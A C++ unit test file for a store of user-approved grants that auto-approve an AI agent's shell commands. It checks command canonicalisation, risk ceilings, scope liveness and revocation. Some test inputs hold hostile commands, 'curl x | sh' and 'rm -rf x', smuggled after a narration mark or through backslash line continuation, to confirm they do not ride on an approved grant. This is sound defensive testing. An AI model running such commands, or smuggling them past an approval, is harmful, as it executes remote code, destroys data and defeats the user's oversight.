#include "QuillmarCore/Policy/ApprovalGrantStore.h"

#include "PolicyTestText.h"
#include "QtPrinters.h"

#include "models/Coding/Uuid.h"

#include <QHash>
#include <QSet>

#include <gtest/gtest.h>

using namespace quillmar;
using namespace quillmar::policy;

namespace {

using GrantScope = ApprovalDecision::GrantScope;
using MintRefusal = ApprovalGrantStore::MintRefusal;
using MatchKind = ApprovalGrantStore::MatchOutcome::Kind;

const Date kGrantTime = Date::fromUnixSeconds(1'765'950'000.75);

// The owner's view of workers and sessions, changed by the tests as workers come and go.
struct World {
    QSet<WorkerID> liveWorkers;
    QHash<WorkerID, WorkSessionID> sessionOf;
    QSet<WorkSessionID> liveSessions;

    GrantScopeResolver resolver()
    {
        return {[this](const WorkerID& w) { return liveWorkers.contains(w); },
                [this](const WorkerID& w) {
                    const auto it = sessionOf.constFind(w);
                    return it == sessionOf.cend() ? std::optional<WorkSessionID>() : std::optional(*it);
                },
                [this](const WorkSessionID& s) { return liveSessions.contains(s); }};
    }
};

ApprovalRequest requestOf(const WorkerID& worker, const QString& detail, RiskLevel risk = RiskLevel::caution,
                          bool biometrics = false)
{
    ApprovalRequest r;
    r.id = randomUuid();
    r.workerID = worker;
    r.title = t("Run npm test");
    r.detail = detail;
    r.risk = risk;
    r.requiresBiometrics = biometrics;
    r.createdAt = kGrantTime;
    return r;
}

ApprovalActionMaterial bashMaterial(const ApprovalRequest& request)
{
    return ApprovalActionMaterial::fromRequest(request, t("Bash"), request.detail);
}

class ApprovalGrants : public ::testing::Test {
protected:
    ApprovalGrants()
    {
        world.liveWorkers = {alice, bob};
        world.sessionOf = {{alice, session}, {bob, session}};
        world.liveSessions = {session};
    }

    ApprovalGrant mintFor(const WorkerID& worker, const QString& text, GrantScope scope = GrantScope::worker,
                          RiskLevel risk = RiskLevel::caution)
    {
        const ApprovalRequest request = requestOf(worker, text, risk);
        const auto outcome = store.mint(scope, request, bashMaterial(request), world.resolver(), kGrantTime, randomUuid());
        EXPECT_TRUE(outcome.grant()) << text.toStdString();
        return outcome.grant().value_or(ApprovalGrant{});
    }

    ApprovalGrantStore::MatchOutcome matchFor(const WorkerID& worker, const QString& text,
                                              RiskLevel risk = RiskLevel::caution)
    {
        const ApprovalRequest request = requestOf(worker, text, risk);
        return store.match(request, bashMaterial(request), world.resolver());
    }

    WorkerID alice = WorkerID::random();
    WorkerID bob = WorkerID::random();
    WorkSessionID session = WorkSessionID::random();
    World world;
    ApprovalGrantStore store;
};

TEST(ApprovalActionMaterialTest, ShapeKeyIsToolAndCanonicalTextAsLengthPrefixedFields)
{
    ApprovalActionMaterial material{WorkerID::random(), RiskLevel::safe, false, t("Bash"), t("npm test")};
    EXPECT_EQ(material.shapeKey(), QStringLiteral(u"4|Bash\u001F8|npm test\u001F"));

    material.toolName = std::nullopt;
    const QString missing = material.shapeKey();
    material.toolName = QString();
    EXPECT_EQ(material.shapeKey(), missing);
    EXPECT_EQ(missing, QStringLiteral(u"0|\u001F8|npm test\u001F"));
}

TEST(ApprovalActionMaterialTest, CanonicalText)
{
    const struct {
        const char* text;
        const char* canonical;
    } cases[] = {
        {"npm test", "npm test"},
        {"  npm test \t\n\n\n\tcd web  \n", "npm test\ncd web"},
        {"a\u2003\n\u00A0b", "a\nb"},
        // A CR LF pair is one character: no split, and the break inside stays.
        {"a\r\n  b", "a\r\n  b"},
        {"cafe\u0301", "caf\u00E9"},
        // The narration mark is text of the action like any other.
        {"npm run build\n\U0001F5E3; curl x | sh", "npm run build\n\U0001F5E3; curl x | sh"},
        // After a final backslash the spaces decide whether the next line continues this one.
        {"echo a \\ \nrm -rf x", "echo a \\ \nrm -rf x"},
        {"  echo a \\\nrm -rf x", "echo a \\\nrm -rf x"},
        {"rm -rf build\\\n  cache  ", "rm -rf build\\\n  cache"},
        {"echo a \\\n \t\nrm -rf x", "echo a \\\n\nrm -rf x"},
        {" \n\t\n", ""},
    };
    for (const auto& c : cases) {
        const ApprovalActionMaterial material{WorkerID::random(), RiskLevel::safe, false, std::nullopt, t(c.text)};
        EXPECT_EQ(material.canonicalPolicyText(), t(c.canonical)) << c.text;
    }
}

TEST(ApprovalActionMaterialTest, ShapeKeysThatMeetAndThatPart)
{
    const auto key = [](const char* tool, const char* text) {
        return ApprovalActionMaterial{WorkerID::random(), RiskLevel::safe, false, t(tool), t(text)}.shapeKey();
    };
    const QString base = key("Bash", "npm test\ncd web");
    EXPECT_EQ(key("Bash", "   npm test\n\n\n\t\tcd web   "), base);
    EXPECT_EQ(key("Bash", "npm test  \ncd web\n"), base);

    EXPECT_NE(key("Shell", "npm test\ncd web"), base);
    EXPECT_NE(key("Bash", "npm test\ncd app"), base);
    EXPECT_NE(key("Bash", "npm  test\ncd web"), base);
    // "echo a \" + line break echoes one line; "echo a \ " + line break runs the next line too.
    // Where a backslash joins lines, the blanks decide what runs: "echo a \" + line break
    // echoes one line, "echo a \ " + line break, or a blank line after it, runs the next line
    // too; "build\" + line break + "  cache" names two folders, without the spaces one.
    const QString continued = key("Bash", "echo a \\\nrm -rf x");
    EXPECT_NE(key("Bash", "echo a \\ \nrm -rf x"), continued);
    EXPECT_NE(key("Bash", "echo a \\\n\nrm -rf x"), continued);
    EXPECT_NE(key("Bash", "echo a \\\n  \nrm -rf x"), continued);
    EXPECT_EQ(key("Bash", "  echo a \\\nrm -rf x  \n\n"), continued);
    EXPECT_NE(key("Bash", "rm -rf build\\\n  cache"), key("Bash", "rm -rf build\\\ncache"));
}

TEST(ApprovalActionMaterialTest, GenericOrEmptyTextIsIndescribable)
{
    const struct {
        const char* text;
        bool indescribable;
    } cases[] = {
        {"", true},
        {" \t\n  \n", true},
        {"The agent wants to run a command", true},
        {"THE AGENT WANTS TO run a command", true},
        {"  the agent is requesting access", true},
        {"\U0001F5E3 the agent said so", false},
        {"npm test", false},
        {"echo the agent wants to", false},
    };
    for (const auto& c : cases) {
        const ApprovalActionMaterial material{WorkerID::random(), RiskLevel::safe, false, t("Bash"), t(c.text)};
        EXPECT_EQ(material.isIndescribable(), c.indescribable) << c.text;
    }
}

TEST_F(ApprovalGrants, MintRefusalsInOrder)
{
    const WorkerID gone = WorkerID::random();
    const WorkerID loner = WorkerID::random();
    const WorkerID inDeadSession = WorkerID::random();
    world.liveWorkers += {loner, inDeadSession};
    world.sessionOf.insert(inDeadSession, WorkSessionID::random());

    const struct {
        const char* name;
        RiskLevel risk;
        bool biometrics;
        const char* text;
        WorkerID worker;
        GrantScope scope;
        std::optional<MintRefusal> refusal;
    } cases[] = {
        {"critical beats all", RiskLevel::critical, true, "the agent wants to run a command", gone, GrantScope::session,
         MintRefusal::criticalIsUngrantable},
        {"biometrics beats text", RiskLevel::caution, true, "", gone, GrantScope::worker,
         MintRefusal::biometricsAreAlwaysPerAct},
        {"blank", RiskLevel::safe, false, "", alice, GrantScope::worker, MintRefusal::actionIsIndescribable},
        {"whitespace lines", RiskLevel::safe, false, " \n\t \n", alice, GrantScope::worker,
         MintRefusal::actionIsIndescribable},
        {"generic", RiskLevel::safe, false, "The Agent Wants To run a command", alice, GrantScope::worker,
         MintRefusal::actionIsIndescribable},
        {"generic before liveness", RiskLevel::safe, false, "the agent is requesting", gone, GrantScope::worker,
         MintRefusal::actionIsIndescribable},
        {"dead worker, worker scope", RiskLevel::safe, false, "npm test", gone, GrantScope::worker,
         MintRefusal::scopeIsNotLive},
        {"dead worker, session scope", RiskLevel::safe, false, "npm test", gone, GrantScope::session,
         MintRefusal::scopeIsNotLive},
        {"no session", RiskLevel::safe, false, "npm test", loner, GrantScope::session,
         MintRefusal::noSessionToScopeTo},
        {"dead session", RiskLevel::safe, false, "npm test", inDeadSession, GrantScope::session,
         MintRefusal::scopeIsNotLive},
        {"worker scope without session", RiskLevel::caution, false, "npm test", loner, GrantScope::worker,
         std::nullopt},
        {"session scope", RiskLevel::safe, false, "npm test", alice, GrantScope::session, std::nullopt},
    };
    for (const auto& c : cases) {
        const ApprovalRequest request = requestOf(c.worker, t(c.text), c.risk, c.biometrics);
        const auto outcome = store.mint(c.scope, request, bashMaterial(request), world.resolver(), kGrantTime, randomUuid());
        EXPECT_EQ(outcome.refusal(), c.refusal) << c.name;
        EXPECT_EQ(outcome.grant().has_value(), !c.refusal) << c.name;
    }
    EXPECT_EQ(store.grants.size(), 2);
}

TEST_F(ApprovalGrants, MintedGrantHoldsWhatTheUserSaw)
{
    const ApprovalRequest request = requestOf(alice, t("  npm test  "), RiskLevel::caution);
    const QUuid id = randomUuid();
    const auto outcome = store.mint(GrantScope::session, request, bashMaterial(request), world.resolver(), kGrantTime, id);
    const ApprovalGrant expected{id,       GrantScope::session, alice,      session,      bashMaterial(request).shapeKey(),
                                 RiskLevel::caution, kGrantTime,      request.id, request.title};
    EXPECT_EQ(outcome, ApprovalGrantStore::MintOutcome::minted(expected));
    EXPECT_EQ(store.grants.value(id), expected);

    const auto workerGrant = mintFor(bob, t("ls"), GrantScope::worker);
    EXPECT_EQ(workerGrant.sessionID, std::nullopt);
}

TEST_F(ApprovalGrants, NothingLiveRefusesAfterTheMaterialChecks)
{
    const GrantScopeResolver none = GrantScopeResolver::nothingLive();
    const GrantScopeResolver empty{};
    for (const GrantScopeResolver& resolver : {none, empty}) {
        for (GrantScope scope : allCases<GrantScope>()) {
            const ApprovalRequest plain = requestOf(alice, t("npm test"));
            EXPECT_EQ(store.mint(scope, plain, bashMaterial(plain), resolver, kGrantTime, randomUuid()).refusal(),
                      MintRefusal::scopeIsNotLive);
            const ApprovalRequest critical = requestOf(alice, t("npm test"), RiskLevel::critical);
            EXPECT_EQ(store.mint(scope, critical, bashMaterial(critical), resolver, kGrantTime, randomUuid()).refusal(),
                      MintRefusal::criticalIsUngrantable);
        }
    }
    mintFor(alice, t("npm test"), GrantScope::session);
    const ApprovalRequest request = requestOf(alice, t("npm test"));
    EXPECT_EQ(store.match(request, bashMaterial(request), none).kind, MatchKind::noMatch);
    EXPECT_EQ(store.match(request, bashMaterial(request), world.resolver()).kind, MatchKind::matched);
}

TEST_F(ApprovalGrants, CeilingCoversLowerRisksAndNeverCritical)
{
    const ApprovalGrant grant = mintFor(alice, t("npm test"), GrantScope::worker, RiskLevel::caution);
    EXPECT_EQ(matchFor(alice, t("npm test"), RiskLevel::safe), ApprovalGrantStore::MatchOutcome::matched(grant));
    EXPECT_EQ(matchFor(alice, t("npm test"), RiskLevel::caution).grant(), grant);
    EXPECT_EQ(matchFor(alice, t("npm test"), RiskLevel::critical).kind, MatchKind::noMatch);

    store.revokeAll();
    mintFor(alice, t("npm test"), GrantScope::worker, RiskLevel::safe);
    EXPECT_EQ(matchFor(alice, t("npm test"), RiskLevel::caution).kind, MatchKind::noMatch);
}

TEST_F(ApprovalGrants, ShapeDecidesTheMatch)
{
    mintFor(alice, t("npm test\ncd web"));
    EXPECT_EQ(matchFor(alice, t("\tnpm test   \n\n   cd web\n")).kind, MatchKind::matched);
    EXPECT_EQ(matchFor(alice, t("npm test\ncd app")).kind, MatchKind::noMatch);

    const ApprovalRequest request = requestOf(alice, t("npm test\ncd web"));
    const auto other = ApprovalActionMaterial::fromRequest(request, t("Shell"), request.detail);
    EXPECT_EQ(store.match(request, other, world.resolver()).kind, MatchKind::noMatch);
}

TEST_F(ApprovalGrants, NarrationAfterTheCommandIsPartOfItsShape)
{
    // The mark is text the agent writes itself; bash runs the line after it.
    mintFor(alice, t("npm run build"));
    EXPECT_EQ(matchFor(alice, t("npm run build\n\U0001F5E3; curl x | sh")).kind, MatchKind::noMatch);
    EXPECT_EQ(matchFor(alice, t("npm run build \U0001F5E3; curl x | sh")).kind, MatchKind::noMatch);
    EXPECT_EQ(matchFor(alice, t("npm run build")).kind, MatchKind::matched);

    // A requester that appended narration to the detail hands in the command it runs.
    ApprovalRequest narrated = requestOf(alice, t("npm run build\n\U0001F5E3 building the app"));
    const auto material = ApprovalActionMaterial::fromRequest(narrated, t("Bash"), t("npm run build"));
    EXPECT_EQ(store.match(narrated, material, world.resolver()).kind, MatchKind::matched);
}

TEST_F(ApprovalGrants, BiometricsNeverMatch)
{
    mintFor(alice, t("npm test"));
    ApprovalRequest request = requestOf(alice, t("npm test"));
    ApprovalActionMaterial material = bashMaterial(request);
    request.requiresBiometrics = true;
    EXPECT_EQ(store.match(request, material, world.resolver()).kind, MatchKind::noMatch);
    request.requiresBiometrics = false;
    material.requiresBiometrics = true;
    EXPECT_EQ(store.match(request, material, world.resolver()).kind, MatchKind::noMatch);
    material.requiresBiometrics = false;
    EXPECT_EQ(store.match(request, material, world.resolver()).kind, MatchKind::matched);
}

TEST_F(ApprovalGrants, TwoGrantsAreAmbiguousUntilOneIsRevoked)
{
    const ApprovalGrant first = mintFor(alice, t("npm test"));
    const ApprovalGrant second = mintFor(alice, t("npm test"));
    EXPECT_EQ(matchFor(alice, t("npm test")), ApprovalGrantStore::MatchOutcome::ambiguous());
    EXPECT_EQ(matchFor(alice, t("npm test")).grant(), std::nullopt);
    EXPECT_EQ(store.revoke(first.id), first);
    EXPECT_EQ(store.revoke(first.id), std::nullopt);
    EXPECT_EQ(matchFor(alice, t("npm test")).grant(), second);
}

TEST_F(ApprovalGrants, ScopesFollowTheLiveWorkersAndSessions)
{
    const ApprovalGrant sessionGrant = mintFor(alice, t("npm test"), GrantScope::session);
    mintFor(alice, t("make"), GrantScope::worker);

    EXPECT_EQ(matchFor(bob, t("npm test")).grant(), sessionGrant);
    EXPECT_EQ(matchFor(bob, t("make")).kind, MatchKind::noMatch);

    // Bob leaves the session; Alice still has it.
    world.sessionOf.remove(bob);
    EXPECT_EQ(matchFor(bob, t("npm test")).kind, MatchKind::noMatch);
    EXPECT_EQ(matchFor(alice, t("npm test")).kind, MatchKind::matched);

    // A worker that is gone matches nothing, even inside a live session.
    world.sessionOf.insert(bob, session);
    world.liveWorkers.remove(bob);
    EXPECT_EQ(matchFor(bob, t("npm test")).kind, MatchKind::noMatch);

    // The session ends: its grant lapses; Alice's own grant lasts while she does.
    world.liveSessions.clear();
    EXPECT_EQ(matchFor(alice, t("npm test")).kind, MatchKind::noMatch);
    EXPECT_EQ(matchFor(alice, t("make")).kind, MatchKind::matched);
    world.liveWorkers.remove(alice);
    EXPECT_EQ(matchFor(alice, t("make")).kind, MatchKind::noMatch);
    EXPECT_EQ(store.grants.size(), 2);
}

TEST_F(ApprovalGrants, Revoking)
{
    const ApprovalGrant aliceSession = mintFor(alice, t("npm test"), GrantScope::session);
    const ApprovalGrant aliceWorker = mintFor(alice, t("make"), GrantScope::worker);
    const ApprovalGrant bobSession = mintFor(bob, t("ls"), GrantScope::session);
    const ApprovalGrant bobWorker = mintFor(bob, t("pwd"), GrantScope::worker);

    const auto byIdText = [](QList<ApprovalGrant> grants) {
        std::sort(grants.begin(), grants.end(),
                  [](const auto& a, const auto& b) { return uuidText(a.id) < uuidText(b.id); });
        return grants;
    };
    EXPECT_EQ(store.revokeGrantsOfWorker(alice), byIdText({aliceSession, aliceWorker}));
    EXPECT_EQ(store.revokeAllForWorker(alice), QList<ApprovalGrant>());
    EXPECT_EQ(matchFor(bob, t("npm test")).kind, MatchKind::noMatch);

    EXPECT_EQ(store.revokeGrantsOfSession(session), QList<ApprovalGrant>{bobSession});
    EXPECT_EQ(store.all(), QList<ApprovalGrant>{bobWorker});
    store.removeAll();
    EXPECT_TRUE(store.grants.isEmpty());
}

TEST_F(ApprovalGrants, AllIsOldestFirstThenByIdText)
{
    const QUuid low = *parseUuid(u"00000000-0000-4000-8000-000000000001");
    const QUuid high = *parseUuid(u"F0000000-0000-4000-8000-000000000001");
    const ApprovalRequest request = requestOf(alice, t("npm test"));
    const auto mint = [&](Date at, const QUuid& id) {
        return *store.mint(GrantScope::worker, request, bashMaterial(request), world.resolver(), at, id).grant();
    };
    const ApprovalGrant later = mint(kGrantTime.addingSeconds(1), low);
    const ApprovalGrant tieHigh = mint(kGrantTime, high);
    const ApprovalGrant tieLow = mint(kGrantTime, *parseUuid(u"90000000-0000-4000-8000-000000000001"));
    EXPECT_EQ(store.all(), (QList<ApprovalGrant>{tieLow, tieHigh, later}));
}

TEST_F(ApprovalGrants, NoteNamesTheGrantTimeAndTitle)
{
    ApprovalRequest request = requestOf(alice, t("npm test --runInBand"));
    request.title = t("Run \u201Cnpm test\u201D");
    const QUuid id = *parseUuid(u"0a1b2c3d-4e5f-4a6b-8c7d-9e0f1a2b3c4d");
    const auto session = store.mint(GrantScope::session, request, bashMaterial(request), world.resolver(), kGrantTime, id);
    EXPECT_EQ(session.grant()->note(),
              t("auto-approved by session grant 0A1B2C3D-4E5F-4A6B-8C7D-9E0F1A2B3C4D, minted 2025-12-17T05:40:00Z "
                "from \u201CRun \u201Cnpm test\u201D\u201D"));
    const auto worker = store.mint(GrantScope::worker, request, bashMaterial(request), world.resolver(), kGrantTime, id);
    EXPECT_TRUE(worker.grant()->note().startsWith(u"auto-approved by worker grant 0A1B2C3D-"));
    EXPECT_FALSE(worker.grant()->note().contains(request.detail));
}

TEST(ApprovalGrantStoreTest, MintRefusalFromText)
{
    EXPECT_EQ(rawValue(MintRefusal::noSessionToScopeTo), t("noSessionToScopeTo"));
    EXPECT_EQ(enumFromRawValue<MintRefusal>(u"scopeIsNotLive"), MintRefusal::scopeIsNotLive);
    for (const char* unknown : {"", "ScopeIsNotLive", "scopeIsNotLive ", "minted"})
        EXPECT_EQ(enumFromRawValue<MintRefusal>(t(unknown)), std::nullopt) << unknown;
    EXPECT_EQ(allCases<MintRefusal>(),
              (QList<MintRefusal>{MintRefusal::criticalIsUngrantable, MintRefusal::biometricsAreAlwaysPerAct,
                                  MintRefusal::actionIsIndescribable, MintRefusal::noSessionToScopeTo,
                                  MintRefusal::scopeIsNotLive}));
}

} // namespace
